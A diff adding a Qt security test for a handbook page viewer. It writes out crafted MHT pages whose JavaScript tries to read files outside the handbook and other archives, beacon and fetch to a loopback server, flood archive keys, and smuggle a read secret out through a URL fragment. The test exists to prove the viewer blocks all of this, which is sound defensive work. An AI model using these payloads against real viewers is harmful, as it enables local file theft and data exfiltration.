@@ -1,0 +1,304 @@
+// Hostile pages in a handbook's folder: each row is a crafted page whose script tries to read or
+// send what is no part of it. The page must get nothing but its own archive's parts, nothing may
+// reach the network, and a page's requests may not make the viewer hand out new archive keys.
+
+#include "viewer/page_viewer.h"
+
+#include <QApplication>
+#include <QDir>
+#include <QFile>
+#include <QImage>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+using handbook::PageViewer;
+using handbook::PageViewerTesting;
+
+namespace {
+
+constexpr int kTimeout = 20000;
+
+// What no page may ever get to see.
+const QStringList kSecrets { QStringLiteral("OUTSIDE-SECRET"), QStringLiteral("OTHER-ARCHIVE"),
+    QStringLiteral("INSIDE-FILE") };
+
+// The main page's location in the attack archives: thirty folders deep, so that mapping a path
+// of the archive onto its real folder climbs far above it.
+QString deepLocation()
+{
+    QString location = QStringLiteral("file:///C:");
+    for (int i = 0; i < 30; ++i)
+        location += QStringLiteral("/d%1").arg(i);
+    return location + QStringLiteral("/page.htm");
+}
+
+QByteArray part(const QByteArray &type, const QString &location, const QByteArray &body)
+{
+    return "------=_NextPart_01\r\nContent-Type: " + type
+        + "\r\nContent-Transfer-Encoding: 8bit\r\nContent-Location: " + location.toUtf8() + "\r\n\r\n" + body
+        + "\r\n";
+}
+
+// An archive whose main page runs `script`, with a text part "own.txt" beside it.
+QByteArray attackArchive(const QString &location, const QByteArray &body, const QByteArray &script)
+{
+    const QString folder = location.left(location.lastIndexOf(u'/') + 1);
+    return "MIME-Version: 1.0\r\n"
+           "Content-Type: multipart/related; boundary=\"----=_NextPart_01\"; type=\"text/html\"\r\n\r\n"
+        + part("text/html; charset=\"utf-8\"", location,
+            "<html><head><title>attack</title></head><body>" + body + "<script>" + script
+                + "</script></body></html>")
+        + part("text/plain; charset=\"utf-8\"", folder + QStringLiteral("own.txt"), "OWN-PART-OK")
+        + "------=_NextPart_01--\r\n";
+}
+
+// The probes every attack script can use: get(url) answers the text read or "ERR"; finish(list)
+// publishes what was read.
+const QByteArray kProbes = R"js(
+function get(u) {
+  return new Promise(function (done) {
+    try {
+      var x = new XMLHttpRequest();
+      x.open('GET', u);
+      x.timeout = 3000;
+      x.onload = function () { done(x.responseText); };
+      x.onerror = x.ontimeout = function () { done('ERR'); };
+      x.send();
+    } catch (e) { done('EXC'); }
+  });
+}
+function settle(p) { return Promise.race([p, new Promise(function (d) { setTimeout(function () { d('TIMEOUT'); }, 4000); })]); }
+function finish(list) {
+  Promise.all(list.map(settle)).then(function (texts) {
+    window.attackResult = texts.join('|');
+    window.attackDone = true;
+  });
+}
+var base = location.href.split('/').slice(0, 4).join('/');
+)js";
+
+QVariant js(QWebEngineView *view, const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    view->page()->runJavaScript(script, [&](const QVariant &value) {
+        result = value;
+        done = true;
+    });
+    if (!QTest::qWaitFor([&] { return done; }, kTimeout))
+        return QStringLiteral("<script did not answer>");
+    return result;
+}
+
+} // namespace
+
+class tst_PageAttacks final : public QObject
+{
+    Q_OBJECT
+
+private Q_SLOTS:
+    void initTestCase();
+    void attacks_data();
+    void attacks();
+
+private:
+    QString content(const QString &name) const { return m_root.filePath(QStringLiteral("content/") + name); }
+    QString outside() const { return m_root.filePath(QStringLiteral("outside")); }
+    bool write(const QString &path, const QByteArray &bytes) const;
+    QByteArray fill(QByteArray text) const;
+
+    QTemporaryDir m_root;
+    QTcpServer m_web; // a web server on the loopback: no page may reach it
+    int m_webHits = 0;
+    QString m_otherUrl; // where the viewer shows another archive of the handbook
+};
+
+bool tst_PageAttacks::write(const QString &path, const QByteArray &bytes) const
+{
+    QDir().mkpath(QFileInfo(path).absolutePath());
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+}
+
+QByteArray tst_PageAttacks::fill(QByteArray text) const
+{
+    return text.replace("%OUTSIDE%", outside().toUtf8())
+        .replace("%PORT%", QByteArray::number(m_web.serverPort()))
+        .replace("%OTHER%", m_otherUrl.toUtf8());
+}
+
+void tst_PageAttacks::initTestCase()
+{
+    QVERIFY(m_root.isValid());
+    QVERIFY(m_web.listen(QHostAddress::LocalHost));
+    connect(&m_web, &QTcpServer::newConnection, this, [this] {
+        while (QTcpSocket *socket = m_web.nextPendingConnection()) {
+            ++m_webHits;
+            socket->close();
+            socket->deleteLater();
+        }
+    });
+
+    // The handbook's folders are the working directory's; beside them, files no page may read.
+    QVERIFY(write(content(QStringLiteral("teoria/inside.txt")), "INSIDE-FILE"));
+    QVERIFY(write(outside() + QStringLiteral("/secret.txt"), "OUTSIDE-SECRET"));
+    QVERIFY(write(outside() + QStringLiteral("/secret.mht"),
+        attackArchive(QStringLiteral("file:///C:/Secret/secret.htm"), "<p>OUTSIDE-SECRET</p>", "")));
+    QVERIFY(write(content(QStringLiteral("teoria/other.mht")),
+        attackArchive(QStringLiteral("file:///C:/Handbook/other.htm"), "<p>OTHER-ARCHIVE</p>", "")));
+    QImage picture(8, 8, QImage::Format_RGB32);
+    picture.fill(Qt::red);
+    QVERIFY(picture.save(content(QStringLiteral("teoria/picture.png"))));
+    QVERIFY(QDir::setCurrent(m_root.filePath(QStringLiteral("content"))));
+
+    // Where the viewer shows the other archive: a URL a script could guess.
+    PageViewer viewer;
+    QSignalSpy finished(PageViewerTesting::view(viewer), &QWebEngineView::loadFinished);
+    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/other.mht"))).ok());
+    QVERIFY(finished.wait(kTimeout));
+    m_otherUrl = PageViewerTesting::view(viewer)->url().toString();
+    QVERIFY(m_otherUrl.startsWith(u"handbook:"));
+}
+
+void tst_PageAttacks::attacks_data()
+{
+    QTest::addColumn<QString>("page"); // written into teoria/, then opened
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QString>("mustShow"); // in what the page read or shows at the end; proves it ran
+
+    const QString deep = deepLocation();
+    QTest::newRow("own part: the probes work")
+        << "own.mht" << attackArchive(deep, "", kProbes + "finish([get('own.txt')]);") << "OWN-PART-OK";
+    QTest::newRow("deep location climbs to any archive on the disk")
+        << "climb.mht"
+        << attackArchive(deep, "",
+               kProbes
+                   + "finish([get('own.txt'), get(base + '/C:%OUTSIDE%/secret.mht'), "
+                     "get(base + '/%OUTSIDE%/secret.mht'), get(base + '/C:%OUTSIDE%/secret.txt')]);")
+        << "OWN-PART-OK";
+    QTest::newRow("XHR to another archive, by link and by its URL")
+        << "cross.mht"
+        << attackArchive(deep, "",
+               kProbes + "finish([get('own.txt'), get('other.mht'), get('%OTHER%'), get(base + '/')]);")
+        << "OWN-PART-OK";
+    QTest::newRow("iframe of another archive")
+        << "frame.mht"
+        << attackArchive(
+               deep, R"(<iframe id="a" src="other.mht"></iframe><iframe id="b"></iframe>)", kProbes + R"js(
+document.getElementById('b')['src'] = '%OTHER%';
+function frameText(id) {
+  return new Promise(function (done) {
+    setTimeout(function () {
+      try { var d = document.getElementById(id).contentDocument; done(d && d.body ? d.body.innerText : 'NONE'); }
+      catch (e) { done('EXC'); }
+    }, 2500);
+  });
+}
+finish([get('own.txt'), frameText('a'), frameText('b')]);
+)js") << "OWN-PART-OK";
+    QTest::newRow("beacon to a loopback web server")
+        << "beacon.mht" << attackArchive(deep, R"(<img src="http://127.0.0.1:%PORT%/tag">)", kProbes + R"js(
+var i = new Image(); i['src'] = 'http://127.0.0.1:%PORT%/image';
+try { navigator.sendBeacon('http://127.0.0.1:%PORT%/beacon', 'x'); } catch (e) {}
+var f = fetch('http://127.0.0.1:%PORT%/fetch').then(function () { return 'FETCHED'; }, function () { return 'ERR'; });
+finish([get('own.txt'), get('http://127.0.0.1:%PORT%/xhr'), f]);
+)js") << "OWN-PART-OK";
+    QTest::newRow("key flood") << "flood.mht" << attackArchive(deep, "", kProbes + R"js(
+var list = [get('own.txt')];
+for (var n = 0; n < 2000; ++n) {
+  list.push(get('flood' + n + '.mht'));
+  list.push(get('handbook://pages/' + (1e15 + n).toString(16) + '/'));
+}
+finish(list);
+)js") << "OWN-PART-OK";
+    QTest::newRow("script navigates to a file outside")
+        << "navigate.mht"
+        << attackArchive(deep, "", kProbes + "location.href = base + '/C:%OUTSIDE%/secret.txt';")
+        << "Такой страницы нет в папках справочника.";
+    QTest::newRow("start page reads files") << "start.html" << kProbes + R"js(
+var p = new Promise(function (done) {
+  var i = new Image();
+  i.onload = function () { done('PICTURE-OK'); };
+  i.onerror = function () { done('NO-PICTURE'); };
+  i['src'] = 'picture.png';
+});
+finish([p, get('inside.txt'), get('file://%OUTSIDE%/secret.txt'), get('file://%OUTSIDE%/secret.mht'),
+  get('%OTHER%')]);
+)js"
+                                            << "PICTURE-OK";
+    QTest::newRow("start page navigates to a file outside")
+        << "leave.html" << QByteArray("location.href = 'file://%OUTSIDE%/secret.txt';")
+        << "Такой страницы нет в папках справочника.";
+    QTest::newRow("start page hands a file to an archive in the fragment")
+        << "handoff.html" << kProbes + R"js(
+get('file://%OUTSIDE%/secret.txt').then(function (text) {
+  location.href = 'handoff.mht#' + encodeURIComponent(text);
+});
+)js"
+        << "HASH:";
+}
+
+void tst_PageAttacks::attacks()
+{
+    QFETCH(QString, page);
+    QFETCH(QByteArray, bytes);
+    QFETCH(QString, mustShow);
+
+    QByteArray written = fill(bytes);
+    if (page.endsWith(u".html"))
+        written
+            = "<html><head><title>attack</title></head><body><script>" + written + "</script></body></html>";
+    QVERIFY(write(content(QStringLiteral("teoria/") + page), written));
+    // The archive the fragment is handed to: it sends its fragment out and shows it.
+    QVERIFY(write(content(QStringLiteral("teoria/handoff.mht")),
+        attackArchive(deepLocation(), "",
+            fill("var i = new Image(); i['src'] = 'http://127.0.0.1:%PORT%/?' + location.hash;"
+                 "window.attackResult = 'HASH:' + decodeURIComponent(location.hash);"
+                 "window.attackDone = true;"))));
+
+    PageViewer viewer;
+    viewer.resize(480, 360);
+    viewer.show();
+    QWebEngineView *view = PageViewerTesting::view(viewer);
+    QSignalSpy finished(view, &QWebEngineView::loadFinished);
+    // An archive the viewer opens has a key; a page's requests make none.
+    const qsizetype keys = PageViewerTesting::archiveKeys(viewer) + (page.endsWith(u".mht") ? 1 : 0);
+    m_webHits = 0;
+    QVERIFY(viewer.Navigate(content(QStringLiteral("teoria/") + page)).ok());
+    QVERIFY(finished.wait(kTimeout));
+
+    // The script has done its worst once what it read, or the page it led the view to, is
+    // shown.
+    const auto seen = [&] {
+        return js(view,
+            QStringLiteral(
+                "(window.attackResult || '') + '\\n' + (document.body ? document.body.innerText : '')"))
+            .toString();
+    };
+    QTRY_VERIFY2_WITH_TIMEOUT(seen().contains(mustShow),
+        qPrintable(view->url().toString() + QStringLiteral(": ") + seen()), kTimeout);
+    QTest::qWait(500); // anything still on its way to the web server arrives
+    const QString shown = seen();
+    for (const QString &secret : kSecrets)
+        QVERIFY2(!shown.contains(secret), qPrintable(view->url().toString() + QStringLiteral(": ") + shown));
+    QCOMPARE(m_webHits, 0);
+    QVERIFY2(!view->url().isLocalFile() || !view->url().toLocalFile().startsWith(outside()),
+        qPrintable(view->url().toString()));
+    // The hand-off's navigation makes one.
+    QVERIFY(PageViewerTesting::archiveKeys(viewer) <= keys + (page == u"handoff.html" ? 1 : 0));
+}
+
+int main(int argc, char **argv)
+{
+    handbook::PageViewer::prepareProcess();
+    QApplication app(argc, argv);
+    tst_PageAttacks test;
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_page_attacks.moc"
